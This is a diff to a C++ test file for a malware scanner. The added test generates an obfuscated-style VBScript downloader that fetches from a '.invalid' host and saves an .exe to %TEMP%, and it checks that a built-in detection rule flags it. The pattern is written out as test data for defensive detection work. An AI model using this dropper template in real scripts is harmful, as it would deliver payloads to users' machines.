@@ -151,11 +151,11 @@ TEST(LuaRules, ARefusedBlockStopsTheEngineWithItsCause) {
 
 // ---- Harmless texts that come close to a built-in rule
 
-uint32_t built_in_detection(const std::string& script) {
+uint32_t built_in_detection(const std::string& script, const std::string& name = "a.js") {
   scanner::host services;
   services.rules = lua_compile;
   scanner::memory_file content(script);
-  return judge(scanner::engine(*module_get_api(), services), content, "a.js", {}).detection_id;
+  return judge(scanner::engine(*module_get_api(), services), content, name, {}).detection_id;
 }
 
 TEST(BuiltinRules, SumsOfNumbersAssembleNoText) {
@@ -226,6 +226,64 @@ TEST(BuiltinRules, TheCounterOfATablesLoopsIsNoRandomName) {
   for (const auto& [script, detection] : cases) {
     EXPECT_EQ(built_in_detection(script), detection) << script.substr(0, 300);
   }
+}
+
+// An inert downloader whose names are drawn from common consonants and `rare`, with lines of
+// assignments among them as filler.
+std::string downloader_with_names_of(const std::string& rare) {
+  std::mt19937 random(3);
+  const std::string letters = "bcdfghklmnprs" + rare;
+  const auto random_name = [&] {
+    std::string name;
+    for (int i = 0; i < 9; ++i) name += letters[random() % letters.size()];
+    return name;
+  };
+  std::vector<std::string> n(12);
+  for (std::string& name : n) name = random_name();
+  const std::string lines[] = {
+      "Dim " + n[0] + ", " + n[1] + ", " + n[2] + ", " + n[3],
+      "Set " + n[0] + " = CreateObject(\"MSXML2.XMLHTTP\")",
+      n[0] + ".Open \"GET\", \"http://" + n[4] + ".invalid/" + n[5] + "\", False",
+      n[0] + ".Send",
+      "Set " + n[1] + " = CreateObject(\"ADODB.Stream\")",
+      n[1] + ".Open",
+      n[1] + ".Write " + n[0] + ".ResponseBody",
+      "Set " + n[2] + " = CreateObject(\"WScript.Shell\")",
+      n[3] + " = " + n[2] + ".ExpandEnvironmentStrings(\"%TEMP%\") & \"\\" + n[6] + ".exe\"",
+      n[1] + ".SaveToFile " + n[3] + ", 2",
+  };
+  std::string text;
+  for (const std::string& line : lines) text += line + "\r\n";
+  for (int line = 0; line < 30; ++line) {
+    // One draw after another, whatever order the compiler evaluates operands in.
+    const std::string& target = n[random() % 12];
+    const std::string& first = n[random() % 12];
+    const std::string middle = random_name();
+    const std::string& last = n[random() % 12];
+    text += target + " = " + first + " & \"" + middle + "\" & " + last + "\r\n";
+  }
+  return text;
+}
+
+TEST(BuiltinRules, RandomNamesOfAnyRareLetterButTheCounterAreRandom) {
+  const struct {
+    std::string rare;
+    uint32_t detection;
+  } cases[] = {
+      {"z", 90023},
+      {"q", 90023},
+      {"qz", 90023},
+      {"jqz", 90023},
+      // What the code-page tables cost: j alone counts for nothing.
+      {"j", 0},
+  };
+  for (const auto& [rare, detection] : cases) {
+    EXPECT_EQ(built_in_detection(downloader_with_names_of(rare), "a.vbs"), detection) << rare;
+  }
+  // A line of the words alone, as a shell script.
+  EXPECT_EQ(built_in_detection(
+                "#!/bin/sh\nADODBSaveToFileWScript.ShellZZ\\x25\\x54\\x45\\x4d\\x50\\x25", "a"),
+            90023u);
 }
 
 }  // namespace
